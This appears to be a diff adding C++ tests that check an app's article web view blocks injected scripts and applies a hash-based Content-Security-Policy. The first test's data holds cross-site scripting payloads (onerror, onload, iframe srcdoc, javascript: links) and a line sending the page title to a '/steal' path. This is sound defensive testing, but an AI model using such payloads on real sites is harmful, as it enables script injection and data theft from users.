@@ -9,6 +9,7 @@
 #include "tests/src/guides/EditorialFixture.h"
 
 #include <QBuffer>
+#include <QCryptographicHash>
 #include <QDir>
 #include <QFile>
 #include <QImage>
@@ -96,6 +97,76 @@ TEST_F(ArticlePageTest, ServerTextArrivesExactlyAsSentAndNeverRunsAsScript) {
     EXPECT_EQ(js("document.getElementById('local').naturalWidth"), QStringLiteral("0"));
     // The image-tap hook is in place.
     EXPECT_EQ(js("typeof document.getElementById('videoimg').onclick"), QStringLiteral("function"));
+}
+
+TEST_F(ArticlePageTest, HandlersAndScriptsInTheArticleTextRunNothingAndReportNowhere) {
+    const std::string origin = server.origin();
+    server.answer("GET", "/pic.png", devserver::Answer{200, png(100, 50).toStdString(), "image/png"});
+    const std::string steal = "new Image().src='" + origin + "/steal?'+document.title;";
+    const std::string body =
+        "<p id=\"first\">渠湖</p>"
+        "<img id=\"broken\" src=\"nothing-here.png\" onerror=\"window.pwned=1;" + steal + "\">"
+        "<img id=\"pic\" src=\"" + origin + "/pic.png\" onload=\"window.pwned=2;" + steal + "\">"
+        "<svg onload=\"window.pwned=3\"></svg>"
+        "<iframe id=\"frame\" srcdoc=\"<script>parent.pwned=4</script>\"></iframe>"
+        "<a id=\"link\" href=\"javascript:window.pwned=5\">link</a>";
+    nlohmann::json answer{{"id", "3002"}, {"title", "湖边小吃"}, {"releaseDate", "2014-05-06"}, {"txt", body}};
+    server.answer("POST", kDetail, devserver::Answer::json(answer.dump()));
+
+    auto screen = std::make_shared<RaudersDetailsViewController>();
+    screen->setID(pf::Value(3002));
+    show(screen);
+    ASSERT_TRUE(answered(kDetail));
+    ASSERT_TRUE(waitFor([&] { return screen->mask()->isHidden() && pf::runloop::busyCount() == 0; }, loadWaitMs));
+    pf::WebView* web = screen->webView();
+    auto js = [&](const char* script) { return web->stringByEvaluatingJavaScriptFromString(QString::fromUtf8(script)); };
+    // The page's own script filled it in.
+    EXPECT_EQ(js("document.getElementById('title').textContent"), QStringLiteral("湖边小吃"));
+    EXPECT_EQ(js("document.getElementById('first').textContent"), QStringLiteral("渠湖"));
+    // Both pictures have settled (one failed, one loaded), so their handlers had their chance.
+    ASSERT_TRUE(waitFor([&] {
+        return js("document.getElementById('broken').complete && document.getElementById('pic').complete") == "true";
+    }, loadWaitMs));
+    EXPECT_EQ(js("document.getElementById('pic').naturalWidth"), QStringLiteral("100"));
+    js("document.getElementById('link').click()");
+    pf::runloop::processEvents();
+    EXPECT_EQ(js("typeof window.pwned"), QStringLiteral("undefined"));
+    EXPECT_TRUE(server.requestsTo("/steal").empty()) << "the page reported to another server";
+    // The image-tap hook, set by the app, is in place all the same.
+    EXPECT_EQ(js("typeof document.getElementById('videoimg').onclick"), QStringLiteral("function"));
+}
+
+TEST(ArticleTemplatePolicy, AllowsTheTemplatesOwnScriptsByTheirHashesAndNothingElse) {
+    struct Case {
+        const char* what;
+        QString html;
+        QString policy;  // the script sources
+        int at;          // where the policy goes
+    };
+    // SHA-256 of "a()" and of "b()\n" (CR LF and CR read as LF).
+    const QString a = QStringLiteral("'sha256-") +
+                      QString::fromLatin1(QCryptographicHash::hash("a()", QCryptographicHash::Sha256).toBase64()) + "'";
+    const QString b = QStringLiteral("'sha256-") +
+                      QString::fromLatin1(QCryptographicHash::hash("b()\n", QCryptographicHash::Sha256).toBase64()) + "'";
+    const Case cases[] = {
+        {"one script in the head", "<html><head><script>a()</script></head></html>", a, 12},
+        {"two scripts, one with attributes and line ends",
+         "<html><HEAD lang=\"zh\"><script>a()</script><SCRIPT type=\"text/javascript\">b()\r\n</SCRIPT></head></html>",
+         a + " " + b, 22},
+        {"an outside script is not allowed", "<head><script src=\"x.js\"></script></head>", "'none'", 6},
+        {"no script", "<p>x</p>", "'none'", 0},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const QString page = ArticleTemplate::withScriptPolicy(c.html);
+        const QString meta = "<meta http-equiv=\"Content-Security-Policy\" content=\"script-src " + c.policy + "\">";
+        EXPECT_EQ(page.indexOf(meta), c.at) << page.toStdString();
+        EXPECT_EQ(page.size(), c.html.size() + meta.size());
+    }
+    // The bundle's template gets a policy that names its one script.
+    const QString page = ArticleTemplate::withScriptPolicy(ArticleTemplate::templateHTML());
+    EXPECT_EQ(page.count("script-src 'sha256-"), 1);
+    EXPECT_LT(page.indexOf("Content-Security-Policy"), page.indexOf("<script"));
 }
 
 }  // namespace
